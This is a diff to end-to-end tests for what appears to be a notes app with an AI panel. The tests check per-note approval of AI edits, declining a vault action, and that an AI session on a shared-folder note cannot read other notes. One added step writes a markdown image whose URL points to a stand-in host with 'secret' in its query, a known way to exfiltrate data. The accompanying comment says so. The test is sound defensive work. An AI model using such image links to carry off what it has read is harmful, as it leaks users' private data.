@@ -97,8 +97,14 @@ it("writes only what was approved, and takes it back after a restart", async () 
   expect(trash.some((name) => name.includes("Seeds"))).toBe(true);
 });
 
-it("goes on without asking in the approved note alone, whatever note a call names", async () => {
-  const { app, page, ask } = await start({ ...files, "Seeds.md": "---\nid: seeds\ntitle: Seeds\n---\nBeans\n" });
+it("goes on without asking in the approved note alone, and reads nothing else beside one that others write", async () => {
+  const root = { sourcePath: "Team", name: "Team", route: "shared" };
+  const { app, page, ask } = await start({
+    ...files,
+    "Seeds.md": "---\nid: seeds\ntitle: Seeds\n---\nBeans\n",
+    "Team/Plan.md": "---\nid: plan\ntitle: Plan\n---\nDig\n",
+    ".quimbel/shared-folders.json": JSON.stringify({ spaces: { team: { name: "Team", roots: { root }, people: {} } } }),
+  });
   const heard = (words: string) => page.getByRole("log").getByText(words).last().waitFor();
   await page.getByRole("combobox", { name: "Approval of changes" }).selectOption("Ask once for each note");
   const change = (month: string) =>
@@ -109,12 +115,27 @@ it("goes on without asking in the approved note alone, whatever note a call name
   await change("July");
   await expect.poll(() => app.read("Garden.md")).toContain("blooms in July");
 
+  // A picture loads as soon as the note shows it, and its address could carry off what was read elsewhere.
+  await change("August ![](https://a.invalid/?secret)");
+  await page.getByRole("dialog", { name: "Update note: Garden" }).waitFor();
+  await page.getByRole("button", { name: "Approve" }).click();
+  await expect.poll(() => app.read("Garden.md")).toContain("secret");
+
   const operations = [{ op: "body_replace", find: "Beans", replace: "Peas" }];
   await ask(`vault_action ${JSON.stringify({ id: "garden", filter: "", operations })}`);
   await page.getByRole("dialog", { name: "Vault action: 1 file will be modified" }).waitFor();
   await page.getByRole("button", { name: "Decline" }).click();
   await heard("Heard: The user declined this");
   expect(await app.read("Seeds.md")).toContain("Beans");
+
+  await page.getByRole("treeitem", { name: "Team" }).click();
+  await page.getByRole("treeitem", { name: "Plan" }).click();
+  await page.locator(".cm-line", { hasText: "Dig" }).waitFor();
+  await page.keyboard.press("Control+Shift+L");
+  await page.getByRole("tab", { name: "AI — Plan" }).waitFor();
+  await ask('read_note {"id":"plan"}\nread_note {"id":"seeds"}');
+  await heard("Dig");
+  await heard("Note not found: seeds");
 });
 
 it("takes questions that are typed faster than it opens and answers", async () => {
